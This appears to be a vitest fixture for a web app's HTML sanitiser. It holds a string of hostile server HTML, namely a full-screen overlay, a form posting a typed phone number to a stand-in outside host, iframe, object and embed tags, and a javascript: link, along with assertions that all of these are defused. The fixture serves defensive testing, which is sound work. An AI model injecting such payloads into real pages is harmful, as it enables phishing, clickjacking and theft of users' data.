import { expect } from 'vitest';

/**
 * Server HTML that tries to take over the app: a block fixed over the whole screen, a form that
 * posts what is typed to another site, a frame, a plug-in object and a script link.
 */
export const SERVER_HTML_ATTACKS =
  '<p>正文</p>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#c00">盖住整个应用</div>' +
  '<form action="https://elsewhere.example/collect" method="post"><input name="phone" placeholder="手机号">' +
  '<button type="submit">立即领取</button></form>' +
  '<iframe src="https://elsewhere.example/frame"></iframe>' +
  '<object data="https://elsewhere.example/x.swf"></object><embed src="https://elsewhere.example/x.swf">' +
  '<a href="javascript:alert(1)">领取</a>';

/** What the attacks above must have become inside `root`, wherever the app renders server HTML. */
export function expectAttacksDefused(root: Element): void {
  expect(root.textContent).toContain('正文');
  expect(root.querySelector('form, input, button, iframe, object, embed')).toBeNull();
  expect(root.innerHTML).not.toMatch(/elsewhere|javascript:/);
  const cover = root.querySelector<HTMLElement>('[style*="z-index"]');
  expect(cover?.textContent).toBe('盖住整个应用');
  expect(cover?.style.position).toBe('absolute');
  // The block stays inside a host that is its containing block and paint boundary.
  const host = cover?.closest<HTMLElement>('[style*="contain"]');
  expect(host?.style.contain).toBe('paint');
  expect(host?.style.position).toBe('relative');
  expect(root.contains(host ?? null)).toBe(true);
}
